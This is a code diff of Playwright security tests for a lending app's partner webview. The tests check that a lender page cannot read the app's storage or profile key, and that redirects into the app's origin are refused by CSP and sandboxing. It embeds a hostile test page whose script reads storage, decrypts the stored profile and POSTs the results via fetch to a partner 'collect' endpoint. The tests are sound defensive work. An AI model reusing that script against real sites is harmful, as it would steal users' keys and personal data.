@@ -1,12 +1,23 @@
-import type { Page } from '@playwright/test';
+import type { Frame, FrameLocator, Page, Request } from '@playwright/test';
 
-import { configureService, expect, launchAndSignIn, resetService, test } from './harness';
+import {
+  configureService,
+  expect,
+  force,
+  type ForcedAnswer,
+  launchAndSignIn,
+  partnerOriginOf,
+  resetService,
+  test,
+  type Watch,
+} from './harness';
 import { PHONE_NO } from './scenarios';
 
 // A hostile lender page: it tries the parent's storage, its own, and the profile key the app
 // keeps in IndexedDB, and then decrypts the stored profile with it, as script on the app's own
-// origin could. Each attempt writes what it got, or how it was stopped.
-const ATTACK_PAGE = `<!doctype html><meta charset="utf-8"><title>attack</title>
+// origin could. Each attempt writes what it got, or how it was stopped, and sends it to `collect`
+// when given.
+const attackPage = (collect = '') => `<!doctype html><meta charset="utf-8"><title>attack</title>
 <pre id="result">running</pre>
 <script>
 const settle = (request) => new Promise((resolve, reject) => {
@@ -38,12 +49,14 @@ const readProfile = async () => {
     }
   }
   document.getElementById('result').textContent = JSON.stringify(out);
+  const collect = ${JSON.stringify(collect)};
+  if (collect) await fetch(collect, { method: 'POST', mode: 'no-cors', body: JSON.stringify(out) });
 })();
 </script>`;
 
 async function openPartnerPage(page: Page, productUrl: string) {
   await page.route(productUrl, (route) =>
-    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: ATTACK_PAGE }),
+    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: attackPage() }),
   );
   await resetService(page);
   await configureService(page, {
@@ -60,7 +73,7 @@ async function openPartnerPage(page: Page, productUrl: string) {
 const serviceOrigin = (baseURL: string | undefined) => new URL(String(baseURL)).origin;
 
 for (const [label, address] of [
-  ['on the app’s own origin', (origin: string) => `${origin}/partner/attack.html`],
+  ['on the app’s own origin', (origin: string) => `${origin}/attack.html`],
   ['on another origin', () => 'https://partner.example/attack.html'],
 ] as const) {
   test(`a partner page ${label} reads neither the app's storage nor its profile key`, async ({
@@ -89,10 +102,10 @@ test("another origin's page can't read the test switches' codes and ID numbers",
   const origin = serviceOrigin(baseURL);
   await resetService(page);
   await launchAndSignIn(page, PHONE_NO);
-  // The same service by another host name is another origin, as a partner page would be. Its
-  // tab is a second one: the browser reports each blocked read on the console there.
+  // The demo lender's page, in a second tab: the browser reports each blocked read on the
+  // console there.
   const partnerTab = await page.context().newPage();
-  await partnerTab.goto(`${origin.replace('127.0.0.1', 'localhost')}/partner/QH01.html`);
+  await partnerTab.goto(`${partnerOriginOf(baseURL)}/partner/QH01.html`);
   const reads = await partnerTab.evaluate(
     async ({ service, phoneNo }) => {
       const read = async (path: string) => {
@@ -108,5 +121,121 @@ test("another origin's page can't read the test switches' codes and ID numbers",
   );
   expect(reads).toEqual(['blocked', 'blocked']);
   await partnerTab.close();
+  watch.tried('partner page');
+});
+
+const html = (body: string) => `<!doctype html><meta charset="utf-8"><title>hop</title>${body}`;
+
+type FollowHop = (frame: FrameLocator) => Promise<void>;
+
+// The three ways a lender's page takes its frame to the app's origin, each to a document there
+// that carries the attack: what any page of the app's origin would do once running in the frame.
+const WAYS_IN: readonly [string, (landing: string) => ForcedAnswer, FollowHop][] = [
+  ['answers 302', (landing) => ({ status: 302, location: landing, body: '' }), async () => {}],
+  [
+    'calls location.replace()',
+    (landing) => ({ body: html(`<script>location.replace(${JSON.stringify(landing)})</script>`) }),
+    async () => {},
+  ],
+  [
+    'offers a link',
+    (landing) => ({ body: html(`<a id="toApp" href="${landing}">继续申请</a>`) }),
+    (frame) => frame.locator('#toApp').click(),
+  ],
+];
+
+const FRAME = '[data-testid="webview.page"]';
+const FRAMING_REFUSED =
+  /^Framing '([^']+)' violates the following Content Security Policy directive: "frame-ancestors 'none'"/;
+
+/**
+ * The origins the browser refused a frame so far (it names the origin only); its report of each
+ * is expected here, not a fault.
+ */
+function refusedFrames(watch: Watch): string[] {
+  const lines = watch.figures.consoleErrors;
+  const refused = lines.filter((line) => FRAMING_REFUSED.test(line));
+  lines.splice(0, lines.length, ...lines.filter((line) => !FRAMING_REFUSED.test(line)));
+  return refused.map((line) => new URL(FRAMING_REFUSED.exec(line)?.[1] ?? line).origin);
+}
+
+async function partnerFrame(page: Page): Promise<Frame> {
+  const frame = await (await page.locator(FRAME).elementHandle())?.contentFrame();
+  if (!frame) throw new Error('no partner frame');
+  return frame;
+}
+
+/** Opens the one product, whose page is `productUrl`, and waits for the app's origin to be refused. */
+async function openAndRefuse(
+  page: Page,
+  watch: Watch,
+  productUrl: string,
+  appOrigin: string,
+  follow: FollowHop = async () => {},
+) {
+  await configureService(page, {
+    router: false,
+    products: [{ productCode: 'HOP1', productName: '示范合作方', productUrl }],
+  });
+  await launchAndSignIn(page, PHONE_NO);
+  const requests: Request[] = [];
+  page.on('request', (request) => requests.push(request));
+  await page.getByTestId('home.product.HOP1.apply').click();
+  await follow(page.frameLocator(FRAME));
+  const seen: string[] = [];
+  await expect
+    .poll(() => {
+      seen.push(...refusedFrames(watch));
+      return seen;
+    })
+    .toEqual([appOrigin]);
+  // What is left in the frame is the browser's own error page, of no origin.
+  expect(await (await partnerFrame(page)).evaluate(() => window.origin)).toBe('null');
+  await expect(page.getByTestId('webview.titleBar')).toContainText('示范合作方');
+  return requests;
+}
+
+for (const [way, hop, follow] of WAYS_IN) {
+  test(`a partner page that ${way} to the app's origin gets no page of the app in its frame`, async ({
+    page,
+    baseURL,
+    watch,
+  }) => {
+    const partner = partnerOriginOf(baseURL);
+    const appOrigin = serviceOrigin(baseURL);
+    const landing = `${appOrigin}/landing.html`;
+    await resetService(page);
+    await force(page, '/partner/hop.html', hop(landing), false);
+    await force(page, '/landing.html', { body: attackPage(`${partner}/collect`) }, false);
+
+    const requests = await openAndRefuse(
+      page,
+      watch,
+      `${partner}/partner/hop.html`,
+      appOrigin,
+      follow,
+    );
+    // The attack never ran: nothing went to the partner but the request for its own page.
+    const toPartner = requests.filter((request) => request.url().startsWith(partner));
+    expect(toPartner.map((request) => new URL(request.url()).pathname)).toEqual([
+      '/partner/hop.html',
+    ]);
+    expect(requests.map((request) => request.url())).toContain(landing);
+    watch.tried('partner page');
+  });
+}
+
+test('a product address on the app’s own origin loads no page of the app', async ({
+  page,
+  baseURL,
+  watch,
+}) => {
+  const appOrigin = serviceOrigin(baseURL);
+  await resetService(page);
+  const requests = await openAndRefuse(page, watch, `${appOrigin}/`, appOrigin);
+  // A second app in the frame would have started up and reported its launch.
+  expect(requests.filter((request) => request.url().endsWith('/app/splash/log'))).toEqual([]);
+  const sandbox = await page.locator(FRAME).getAttribute('sandbox');
+  expect(sandbox?.split(' ')).not.toContain('allow-same-origin');
   watch.tried('partner page');
 });
